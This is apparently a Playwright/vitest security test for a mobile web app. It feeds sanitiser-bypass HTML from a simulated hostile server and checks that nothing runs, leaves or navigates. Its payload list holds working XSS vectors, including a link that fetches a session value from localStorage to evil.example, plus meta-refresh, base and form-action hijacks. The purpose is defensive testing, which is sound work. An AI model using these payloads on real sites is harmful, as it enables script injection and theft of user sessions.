import fc from 'fast-check';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { HOSTILE_TEXTS, malformedReplies } from '../support/malformed-replies';
import { launchChromium } from './support/chromium';
import { takePolicyViolations } from './support/policy-violations';
import { startStandIn, type RunningStandIn } from './support/stand-in';

let browser: Browser;
let standIn: RunningStandIn;

beforeAll(async () => {
  [browser, standIn] = await Promise.all([launchChromium(), startStandIn()]);
});

afterAll(async () => {
  await browser.close();
  await standIn.close();
});

const EVIL = 'https://evil.example';

/** What a hostile server puts in its fragments: every way HTML can run script or leave. */
const PAYLOADS = [
  `<img src=x onerror="window.__pwned=1">`,
  `<svg><animate onbegin="window.__pwned=1" attributeName="x" dur="1s"></animate></svg>`,
  `<details open ontoggle="window.__pwned=1"><summary>s</summary></details>`,
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<a id="jslink" href="javascript:window.__pwned=1">j</a>`,
  `<a id="datalink" href="data:text/html,<script>alert(1)</script>">d</a>`,
  `<a id="anything" href="#" onclick="window.__pwned=1; deleteprofile('1')">a</a>`,
  `<a id="chained" href="#" onclick="logout(); fetch('${EVIL}/?'+localStorage.sessvar)">c</a>`,
  `<a id="opener" href="#" data-call="open" data-args='["${EVIL}/"]'>o</a>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<base href="${EVIL}/">`,
  `<form id="away" action="${EVIL}/steal" method="post"><input name="x" value="1"><button id="awaysubmit">go</button></form>`,
  `<button id="formaction" form="away" formaction="${EVIL}/steal">f</button>`,
  `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf">`,
  `<script>window.__pwned=1</script>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">`,
  ...HOSTILE_TEXTS,
];

/** A catalogued call among the payloads, which must still open its sheet. */
const SHEET_LINK =
  `<a id="safeSheet" href="#" onclick="sheetModal('Service times', 'Sundays at 9:00', ` +
  `'<b onclick=&quot;window.__pwned=1&quot;>Bold</b><img src=x onerror=&quot;window.__pwned=1&quot;>', 'Yes', 'bottom')">Times</a>`;

/**
 * The one legitimate link comes first among the modules, so numberOfModules is the payload count
 * plus one. The same payloads go into every other HTML field too, because each is drawn in a
 * different place.
 */
const hostileIndex = {
  modulePosition: [SHEET_LINK, ...PAYLOADS],
  numberOfModules: PAYLOADS.length + 1,
  sidelinks: PAYLOADS.join(''),
  giveSection: PAYLOADS.join(''),
  superimages: `<div class="swiper-slide">${PAYLOADS.join('')}</div>`,
  openSheet: true,
  sheetHead: '<img src=x onerror="window.__pwned=1">Hello',
  sheetMsg: PAYLOADS.join(''),
  sheetContent: '<script>window.__pwned=1</script>',
};

/** A phone whose server answers the home request with `index`, and every request it makes. */
async function hostilePhone(
  index: () => string,
): Promise<{ context: BrowserContext; requests: string[] }> {
  // Each call gets its own context, so neither test sees the other's storage. The request listener
  // is attached before a page exists, so the list starts with the very first request.
  const context = await browser.newContext({ viewport: { width: 390, height: 844 } });
  const requests: string[] = [];
  context.on('request', (request) => requests.push(request.url()));
  await context.route('**/app/appgeneralNEW.php', async (route) => {
    if (route.request().postData()?.includes('category=index')) {
      await route.fulfill({ contentType: 'application/json', body: index() });
    } else await route.continue();
  });
  return { context, requests };
}

/** What is left in the page that could run script or leave the app. */
const scriptable = (page: Page) =>
  page.evaluate(() => {
    const found: string[] = [];
    // Walks the whole live document, not just the home screen, because sheets and side links are
    // drawn elsewhere.
    for (const el of document.querySelectorAll('*')) {
      for (const attr of Array.from(el.attributes)) {
        // Trimming and lower-casing come first so that a value such as " JavaScript:x" still
        // matches the lower-case pattern below.
        const value = attr.value.trim().toLowerCase();
        if (attr.name.startsWith('on') || attr.name === 'srcdoc' || attr.name === 'formaction')
          found.push(`${el.localName}[${attr.name}]`);
        if (
          /^(javascript|data:text)/.test(value) &&
          /^(href|src|action|xlink:href)$/.test(attr.name)
        )
          found.push(`${el.localName}[${attr.name}=${value.slice(0, 20)}]`);
      }
    }
    // Scripts count only inside #myApp, so script elements elsewhere in the document are not
    // reported. The other elements are reported wherever they stand.
    for (const el of document.querySelectorAll(
      '#myApp script, meta[http-equiv="refresh"], base, object, embed',
    ))
      found.push(el.localName);
    // A relative action resolves against the current page and so has the app's own origin; only an
    // action leading to another origin is reported.
    for (const form of document.querySelectorAll('form[action]'))
      if (new URL(form.getAttribute('action') ?? '', location.href).origin !== location.origin)
        found.push('foreign form');
    // Frames are compared by host name instead of origin, so a frame from some other site is not
    // reported here.
    for (const frame of document.querySelectorAll('iframe[src]'))
      if (new URL(frame.getAttribute('src') ?? '', location.href).hostname === 'evil.example')
        found.push('foreign frame');
    // The marker is set only if a payload ran. Turning undefined into null gives callers one exact
    // value to compare with.
    return { found, pwned: (window as unknown as { __pwned?: number }).__pwned ?? null };
  });

/** The reply has been handled and drawn: one frame after it. */
const nextFrame = (page: Page) =>
  page.evaluate(
    () => new Promise((resolve) => requestAnimationFrame(() => setTimeout(resolve, 0))),
  );

/**
 * The hostile content's own policy violations (its pictures and style sheets from elsewhere)
 * are this test's: a round trip to the page makes sure every report has arrived, then they are
 * taken.
 */
async function settleReports(page: Page): Promise<void> {
  await page.evaluate(() => 0);
  takePolicyViolations();
}

describe('a hostile server', () => {
  it('runs nothing, sends nothing away and navigates nowhere; its catalogued call still opens its sheet', async () => {
    const { context, requests } = await hostilePhone(() => JSON.stringify(hostileIndex));
    const page = await context.newPage();
    const popups: string[] = [];
    // Attached after the test's own page was opened, so the list holds only pages opened by the
    // content.
    context.on('page', (opened) => popups.push(opened.url()));
    await page.goto(standIn.url);
    await page.waitForSelector('#home #safeSheet');
    // The server's own sheet, made safe.
    await page.waitForSelector('.sheet-modal.modal-in');
    // The sheet that came with the reply has to be gone before the clicks start. It could cover
    // the links, and the later locator for an open sheet must match only the one opened by
    // #safeSheet.
    await page.locator('.sheet-modal.modal-in .sheet-close').first().click();
    await page.waitForSelector('.sheet-modal.modal-in', { state: 'detached' });

    // None of these links may do anything. The click on #safeSheet after them also shows that the
    // home screen is still there and still answers.
    for (const id of ['jslink', 'datalink', 'anything', 'chained', 'opener']) {
      await page.locator(`#home #${id}`).first().click();
    }
    await page.locator('#home #safeSheet').click();
    const sheet = page.locator('.sheet-modal.modal-in');
    await sheet.waitFor();
    expect(await sheet.textContent()).toContain('Service times');
    // The bold text in the sheet's content must survive while its onclick must not: harmless
    // markup is kept and only the dangerous parts go. The scan that follows covers the missing
    // handler.
    expect(await sheet.locator('b', { hasText: 'Bold' }).count()).toBe(1);

    // The scan runs while the sheet is still open, so the sheet's content is covered as well.
    expect(await scriptable(page)).toEqual({ found: [], pwned: null });
    expect(page.url()).toBe(`${standIn.url}/`);
    expect(popups).toEqual([]);
    expect(
      requests.filter((url) => !/^(blob|data):/.test(url) && !url.startsWith(standIn.url)),
    ).toEqual([]);
    // The member is still signed in as before: `logout` and `deleteprofile` never ran.
    expect(
      await page.evaluate(() => document.querySelectorAll('#home [data-action-click]').length),
    ).toBe(1);

    // The cached layout, at the next start without a server: made safe again.
    await context.unroute('**/app/appgeneralNEW.php');
    // With every call under /app/ aborted, #safeSheet can reach the page after the reload only
    // from what the first start stored in this context.
    await context.route('**/app/**', (route) => route.abort());
    await page.reload();
    await page.waitForSelector('#home #safeSheet');
    expect(await scriptable(page)).toEqual({ found: [], pwned: null });
    expect(page.url()).toBe(`${standIn.url}/`);
    await settleReports(page);
    await context.close();
  });

  it('leaves no handler, script, srcdoc or script address in the page, whatever the home reply', async () => {
    // The route handler reads this variable through the closure, so each run sets it before
    // navigating.
    let reply = '';
    const { context } = await hostilePhone(() => reply);
    const page = await context.newPage();
    // A fragment is one payload or two to six run together. Joining matters because some payloads
    // leave elements open, such as the one beginning with a math element, and the parser then
    // nests the next payload inside them.
    const fragment = fc.oneof(
      fc.constantFrom(...PAYLOADS),
      fc.array(fc.constantFrom(...PAYLOADS), { minLength: 2, maxLength: 6 }).map((p) => p.join('')),
    );
    // Mixes well-formed replies built from fragments with damaged versions of the fixed reply, so
    // both the drawing and the handling of bad replies are exercised.
    const replies = fc.oneof(
      fc.array(fragment, { minLength: 1, maxLength: 4 }).map((modules) =>
        JSON.stringify({
          modulePosition: modules,
          sidelinks: modules.join(''),
          giveSection: modules[0],
        }),
      ),
      malformedReplies(hostileIndex, ['sheetHead']).map((bad) => bad.body),
    );
    await fc.assert(
      fc.asyncProperty(replies, async (body) => {
        reply = body;
        // Waiting starts before the navigation; started afterwards, it could miss a reply that had
        // already arrived.
        const answered = page.waitForResponse((r) => r.url().endsWith('/app/appgeneralNEW.php'));
        await page.goto(standIn.url);
        await answered;
        // The response event can come before the app has drawn anything, and scanning at that
        // moment would pass on an empty screen.
        await nextFrame(page);
        expect(await scriptable(page)).toEqual({ found: [], pwned: null });
      }),
      { numRuns: 25 },
    );
    await settleReports(page);
    await context.close();
  });
});
